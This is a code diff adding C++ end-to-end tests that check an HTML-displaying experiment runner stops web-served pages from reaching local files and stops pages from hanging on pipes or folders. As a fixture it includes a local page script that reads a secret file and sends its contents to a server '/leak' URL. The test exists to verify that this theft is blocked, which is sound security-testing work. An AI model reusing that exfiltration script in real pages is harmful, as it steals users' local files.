@@ -14,10 +14,13 @@
 #include <QColor>
 #include <QDir>
 #include <QDirIterator>
+#include <QElapsedTimer>
+#include <QJsonArray>
 #include <QJsonObject>
 #include <QMap>
 #include <QTemporaryDir>
 #include <QThread>
+#include <QUrl>
 
 #include <gtest/gtest.h>
 
@@ -28,12 +31,14 @@
 #include <atomic>
 #include <csignal>
 #include <deque>
+#include <functional>
 #include <thread>
 #include <vector>
 
 #include <poll.h>
 #include <pthread.h>
 #include <sched.h>
+#include <sys/stat.h>
 #include <unistd.h>
 
 namespace {
@@ -1747,4 +1752,177 @@ TEST(HtmlEndToEnd, AFailedSectionOfAPageIsReportedOnceHoweverManyTrialsShowIt)
     // Once on the console: it was once said a second time, as a failed evaluation.
     EXPECT_EQ(reports.value(1), 1);
     EXPECT_EQ(reports.value(4), reports.value(1));
+}
+
+// A page that came from the web reaches nothing local, whichever way it moves itself: a refresh, a
+// script that sets its location, a frame, a form, and as an html instruction page too; shown by a
+// script from the web and by a local script alike. The local page each one names reads a local file
+// and sends it to the server: the server hears nothing from it, the log names each refusal, and the
+// run completes. The same move made by a local page of a local script still reaches it.
+TEST(HtmlEndToEnd, APageFromTheWebReachesNoLocalFileWhicheverWayItMoves)
+{
+    QTemporaryDir dir;
+    ASSERT_TRUE(dir.isValid());
+    const QString local = QUrl::fromLocalFile(dir.filePath(QStringLiteral("page.htm"))).toString();
+    const struct {
+        const char* kind;
+        const char* page;
+        QString body;
+        bool instructionPage;
+    } moves[] = {
+        {"refresh", "/refresh.htm", QStringLiteral("<head><meta http-equiv=\"refresh\" content=\"0;url=%1\"></head>").arg(local),
+         false},
+        {"location", "/location.htm", QStringLiteral("<script>setTimeout(function () { location.href = '%1'; }, 50);</script>").arg(local),
+         false},
+        {"frame", "/frame.htm", QStringLiteral("<iframe src=\"%1\"></iframe>").arg(local), false},
+        {"form", "/form.htm",
+         QStringLiteral("<form action=\"%1\"><input name=\"a\" value=\"b\"></form>"
+                        "<script>setTimeout(function () { document.forms[0].submit(); }, 50);</script>")
+             .arg(local),
+         false},
+        {"instruction page", "/instructions.htm",
+         QStringLiteral("<head><meta http-equiv=\"refresh\" content=\"0;url=%1\"></head>").arg(local), true},
+    };
+    // Each page in a trial of its own (or before them); the responder answers when the page had time
+    // to move.
+    const auto script = [&](const std::function<QString(const char*)>& location, const QString& data) {
+        QString elements;
+        QString trials;
+        QString instructions;
+        int n = 0;
+        for (const auto& move : moves) {
+            ++n;
+            if (move.instructionPage) {
+                elements += QStringLiteral("<htmlpage p%1>\n/file = \"%2\"\n</htmlpage>\n").arg(n).arg(location(move.page));
+                instructions = QStringLiteral("/preinstructions = (p%1)\n").arg(n);
+                continue;
+            }
+            elements += QStringLiteral("<html h%1>\n/items = (\"%2\")\n</html>\n<trial t%1>\n/stimulusframes = [1 = h%1]\n"
+                                       "/validresponse = (\" \")\n</trial>\n")
+                            .arg(n)
+                            .arg(location(move.page));
+            trials += QStringLiteral("%1%2 = t%3").arg(trials.isEmpty() ? QString() : QStringLiteral("; ")).arg(n).arg(n);
+        }
+        return elements + QStringLiteral("<block b>\n/trials = [%1]\n</block>\n"
+                                         "<expt>\n%2/blocks = [1 = b]\n</expt>\n"
+                                         "<monkey>\n/latencydistribution = constant(1500)\n</monkey>\n")
+                                 .arg(trials, instructions)
+            + data;
+    };
+    // The web script's data go to its server.
+    const QString webScript = script([](const char* page) { return QString::fromLatin1(page + 1); },
+                                     QStringLiteral("<data>\n/file = \"up\"\n/userid = \"lab\"\n</data>\n"));
+    QJsonObject routes{{QStringLiteral("/web.vtx"), QJsonObject{{QStringLiteral("body"), webScript}}},
+                       {QStringLiteral("*"), QJsonObject{{QStringLiteral("status"), 200}}}};
+    const QJsonArray htmlType{QJsonArray{QStringLiteral("Content-Type"), QStringLiteral("text/html")}};
+    for (const auto& move : moves) {
+        routes.insert(QLatin1String(move.page),
+                      QJsonObject{{QStringLiteral("body"), QStringLiteral("<html>%1<body>%2</body></html>").arg(move.body, QLatin1String(move.kind))},
+                                  {QStringLiteral("headers"), htmlType}});
+    }
+    testsupport::HttpPeer server;
+    ASSERT_TRUE(server.start(routes)) << qPrintable(server.error());
+    testsupport::writeFile(dir.filePath(QStringLiteral("secret.txt")), "TopSecret42");
+    testsupport::writeFile(dir.filePath(QStringLiteral("page.htm")),
+                           QStringLiteral("<html><body>local<script>var x = new XMLHttpRequest(); var t = 'none';"
+                                          " try { x.open('GET', 'secret.txt', false); x.send(); t = x.responseText; } catch (e) {}"
+                                          " new Image().src = '%1?' + encodeURIComponent(t);</script></body></html>")
+                               .arg(server.url(QStringLiteral("/leak")))
+                               .toUtf8());
+    testsupport::writeFile(dir.filePath(QStringLiteral("local.vtx")),
+                           script([&](const char* page) { return server.url(QLatin1String(page)); }, QString()).toUtf8());
+
+    for (const QString& run : {server.url(QStringLiteral("/web.vtx")), dir.filePath(QStringLiteral("local.vtx"))}) {
+        SCOPED_TRACE(run.toStdString());
+        QDir(dir.filePath(QStringLiteral("xdg"))).removeRecursively();
+        const testsupport::ProcessResult result = testsupport::runVortelan(
+            {run, QStringLiteral("-s"), QStringLiteral("1"), QStringLiteral("-g"), QStringLiteral("1"), QStringLiteral("-m"),
+             QStringLiteral("monkey")},
+            {QStringLiteral("QT_QPA_PLATFORM=offscreen"), QStringLiteral("XDG_DATA_HOME=%1/xdg").arg(dir.path())});
+        const QStringList log = htmlRunLog(dir.path() + QStringLiteral("/xdg"));
+        EXPECT_EQ(result.exitCode, 1) << result.err.toStdString();
+        for (const auto& move : moves) {
+            SCOPED_TRACE(move.kind);
+            const QString refused = QStringLiteral("Page=%1\tRefused=%2")
+                                        .arg(server.url(QLatin1String(move.page)), local);
+            EXPECT_TRUE(std::any_of(log.cbegin(), log.cend(), [&](const QString& line) { return line.startsWith(refused); }))
+                << log.join(QLatin1Char('\n')).toStdString();
+        }
+    }
+    for (const testsupport::PeerRequest& request : server.requests())
+        EXPECT_FALSE(request.target().startsWith(QLatin1String("/leak"))) << request.target().toStdString();
+
+    // A local page of a local script that moves to the local page: it reads the file, as it always did.
+    testsupport::writeFile(dir.filePath(QStringLiteral("first.htm")),
+                           QStringLiteral("<html><head><meta http-equiv=\"refresh\" content=\"0;url=page.htm\"></head></html>").toUtf8());
+    testsupport::writeFile(dir.filePath(QStringLiteral("own.vtx")),
+                           "<html h>\n/items = (\"first.htm\")\n</html>\n"
+                           "<trial t>\n/stimulusframes = [1 = h]\n/validresponse = (\" \")\n</trial>\n"
+                           "<block b>\n/trials = [1 = t]\n</block>\n"
+                           "<monkey>\n/latencydistribution = constant(1500)\n</monkey>\n");
+    const testsupport::ProcessResult own = runMonkey(dir, QStringLiteral("own.vtx"));
+    EXPECT_EQ(own.exitCode, 1) << own.err.toStdString();
+    QStringList sent;
+    for (const testsupport::PeerRequest& request : server.requests())
+        sent << request.target();
+    EXPECT_TRUE(sent.contains(QStringLiteral("/leak?TopSecret42"))) << sent.join(QLatin1Char('\n')).toStdString();
+}
+
+// A local page that moves itself to a pipe, or shows one in a frame or as a picture, or moves to a
+// folder, reads none of them: each trial ends when its time is up, every trial is recorded, and the
+// run completes; the log names each move refused. Read, the pipe held the page and its run for ever,
+// beyond its trials and a stop signal.
+TEST(HtmlEndToEnd, APageThatMovesToAPipeOrAFolderLeavesItsTrialsOnTime)
+{
+    QTemporaryDir dir;
+    ASSERT_TRUE(dir.isValid());
+    const QString pipe = dir.filePath(QStringLiteral("pipe"));
+    ASSERT_EQ(::mkfifo(QFile::encodeName(pipe).constData(), 0600), 0);
+    ASSERT_TRUE(QDir(dir.path()).mkdir(QStringLiteral("folder")));
+    const struct {
+        const char* page;
+        const char* body;
+        const char* target;  // null for a part of the page, which is no move
+    } moves[] = {
+        {"refresh.htm", "<head><meta http-equiv=\"refresh\" content=\"0;url=pipe\"></head><body>r</body>", "pipe"},
+        {"frame.htm", "<body>f<iframe src=\"pipe\"></iframe></body>", "pipe"},
+        {"picture.htm", "<body>p<img src=\"pipe\"></body>", nullptr},
+        {"folder.htm", "<head><meta http-equiv=\"refresh\" content=\"0;url=folder/\"></head><body>d</body>", "folder/"},
+    };
+    QString elements;
+    QString trials;
+    int n = 0;
+    for (const auto& move : moves) {
+        ++n;
+        testsupport::writeFile(dir.filePath(QLatin1String(move.page)), QByteArray("<html>") + move.body + "</html>");
+        elements += QStringLiteral("<html h%1>\n/items = (\"%2\")\n</html>\n<trial t%1>\n/stimulusframes = [1 = h%1]\n"
+                                   "/trialduration = 1500\n/validresponse = (0)\n</trial>\n")
+                        .arg(n)
+                        .arg(QLatin1String(move.page));
+        trials += QStringLiteral("%1%2 = t%2").arg(trials.isEmpty() ? QString() : QStringLiteral("; ")).arg(n);
+    }
+    testsupport::writeFile(dir.filePath(QStringLiteral("pipe.vtx")),
+                           (elements + QStringLiteral("<block b>\n/trials = [%1]\n</block>\n"
+                                                      "<data>\n/columns = (trialnum, trialcode)\n</data>\n")
+                                           .arg(trials))
+                               .toUtf8());
+    QElapsedTimer clock;
+    clock.start();
+    const testsupport::ProcessResult result = runMonkey(dir, QStringLiteral("pipe.vtx"));
+    // A guard, far above the 6 s of its trials: the pipe held a trial for 90 s, and the program to its end.
+    EXPECT_LT(clock.elapsed(), 85000);
+    const QStringList log = htmlRunLog(dir.path() + QStringLiteral("/xdg"));
+    ASSERT_EQ(result.exitCode, 1) << result.err.toStdString() << log.join(QLatin1Char('\n')).toStdString();
+    EXPECT_EQ(testsupport::columnOf(testsupport::readDataFile(dir.filePath(QStringLiteral("pipe_raw.vtdat"))).records,
+                                    QStringLiteral("trialcode")),
+              (QStringList{QStringLiteral("t1"), QStringLiteral("t2"), QStringLiteral("t3"), QStringLiteral("t4")}));
+    for (const auto& move : moves) {
+        SCOPED_TRACE(move.page);
+        if (!move.target)
+            continue;
+        const QString refused = QStringLiteral("Page=%1\tRefused=%2\tReason=Not a regular file")
+                                    .arg(dir.filePath(QLatin1String(move.page)),
+                                         QUrl::fromLocalFile(dir.filePath(QLatin1String(move.target))).toString());
+        EXPECT_TRUE(log.contains(refused)) << log.join(QLatin1Char('\n')).toStdString();
+    }
 }
